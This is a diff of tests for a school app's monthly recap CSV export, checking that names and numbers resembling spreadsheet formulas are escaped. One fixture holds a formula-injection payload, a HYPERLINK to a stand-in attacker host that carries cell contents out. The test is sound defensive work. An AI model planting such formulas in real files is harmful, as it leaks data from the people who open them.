@@ -1,6 +1,7 @@
 import path from 'node:path';
 import Database from 'better-sqlite3';
 
+import { csvField } from '../src/csv';
 import { bearer, signIn, startTestServer, type SignedIn, type TestServer } from './helpers';
 
 const BOM = '\uFEFF';
@@ -13,6 +14,18 @@ describe("a month's recap and the teacher's class groups", () => {
   let untaught: number;
   let awkward: number;
   let first: number;
+  // Names and numbers a spreadsheet would read as formulas, as they are stored and as the file must give them.
+  const formulaLike: [string, string, string, string][] = [
+    [
+      '=HYPERLINK("http://jahat.example/?d="&A1,"Klik")',
+      'FX1',
+      `"'=HYPERLINK(""http://jahat.example/?d=""&A1,""Klik"")"`,
+      'FX1',
+    ],
+    ['+62 812 3456', 'FX2', `"'+62 812 3456"`, 'FX2'],
+    ['-Ani Lestari', 'FX3', `"'-Ani Lestari"`, 'FX3'],
+    ['@SUM(A1:A9)', '=1+1', `"'@SUM(A1:A9)"`, `"'=1+1"`],
+  ];
 
   beforeAll(async () => {
     server = await startTestServer({ now: () => new Date('2026-12-15T03:00:00Z') });
@@ -54,8 +67,17 @@ describe("a month's recap and the teacher's class groups", () => {
         )
         .run(rombel.id).lastInsertRowid,
     );
+    formulaLike.forEach(([nama, nis], i) => {
+      write
+        .prepare(
+          `INSERT INTO siswa (id_rombel, nama_lengkap, nis, nisn, jenis_kelamin) VALUES (?, ?, ?, ?, 'Laki-laki')`,
+        )
+        .run(rombel.id, nama, nis, `FX-${i}`);
+    });
     const members = write
-      .prepare<[number, number], { id: number }>('SELECT id FROM siswa WHERE id_rombel = ? AND id <> ? ORDER BY id')
+      .prepare<[number, number], { id: number }>(
+        "SELECT id FROM siswa WHERE id_rombel = ? AND id <> ? AND nisn NOT LIKE 'FX-%' ORDER BY id",
+      )
       .all(rombel.id, awkward)
       .map((r) => r.id);
     first = members[0];
@@ -121,9 +143,28 @@ describe("a month's recap and the teacher's class groups", () => {
     const nisOf = (id: number) => roster.find((s) => s.id === id)?.nis;
     expect(rows).toContain(`2026X1,"Sari, ""Ayu"" Lestari",A,,,0,0,0,1`);
     expect(rows).toContain(`${nisOf(first)},${roster.find((s) => s.id === first)?.nama_lengkap},H,I,S,1,1,1,0`);
-    // By name, in the school's order.
-    const names = rows.map((r) => roster.find((s) => r.startsWith(`${s.nis},`))?.nama_lengkap ?? '');
+    // By name, in the school's order (the names that look like formulas have a test of their own).
+    const names = rows
+      .filter((r) => !formulaLike.some(([, , , nis]) => r.startsWith(`${nis},`)))
+      .map((r) => roster.find((s) => r.startsWith(`${s.nis},`))?.nama_lengkap ?? '');
     expect(names).toEqual([...names].sort((a, b) => a.localeCompare(b, 'id', { sensitivity: 'base' })));
+  });
+
+  it('gives names and numbers that look like formulas as text, every other character kept', async () => {
+    const res = await get('guru1', `?rombel_id=${rombel.id}&bulan=2026-12`);
+    const rows = lines(res.body);
+    for (const [, , nama, nis] of formulaLike) expect(rows).toContain(`${nis},${nama},,,,0,0,0,0`);
+  });
+
+  it.each([
+    ['=1+1', `"'=1+1"`],
+    ['\tTab di depan', `"'\tTab di depan"`],
+    ['\rCR di depan', `"'\rCR di depan"`],
+    ['a=b', 'a=b'],
+    ['Nur-Hasanah', 'Nur-Hasanah'],
+    ['', ''],
+  ])('writes the field %j as %j', (value, field) => {
+    expect(csvField(value)).toBe(field);
   });
 
   it('gives another teacher only their own lesson of the same group', async () => {
